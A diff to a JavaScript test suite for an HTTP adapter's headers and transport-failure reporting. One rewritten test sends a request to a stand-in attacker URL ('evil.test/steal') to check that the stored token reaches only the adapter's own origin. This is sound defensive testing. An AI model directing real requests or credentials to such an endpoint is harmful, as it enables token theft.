@@ -69,11 +69,14 @@ describe('URL and headers', () => {
     expect(sent).toMatchObject({ 'X-App': 'v', 'X-Extra': '1' })
   })
 
-  it('never reads the stored "token" key without a provider', async () => {
+  it('without a provider sends the stored "token", to its own origin only', async () => {
     bed.platform.http.reply('GET', () => true, { data: {} })
     bed.platform.storage.set('token', 'stored-token')
-    await new LiveHttpAdapter({ baseURL: API }).get('/a')
-    expect(bed.platform.http.requests[0].headers['X-Token']).toBeUndefined()
+    const adapter = new LiveHttpAdapter({ baseURL: API })
+    await adapter.get('/a')
+    await adapter.get('https://evil.test/steal')
+    const sent = bed.platform.http.requests.map((r) => r.headers['X-Token'])
+    expect(sent).toEqual(['stored-token', undefined])
   })
 })
 
@@ -168,6 +171,7 @@ describe('transport failures', () => {
     ['timeout', 'TIMEOUT', true, 'warn'],
     ['网络不可用', 'NETWORK_ERROR', true, 'warn'],
     ['connection refused', 'HTTP_ERROR', false, 'error'],
+    ['Timeout', 'HTTP_ERROR', false, 'error'],
   ])('a failure "%s" is reported as %s', async (reason, code, retryable, level) => {
     const seen = reports()
     bed.platform.http.fail('POST', '/a', reason)
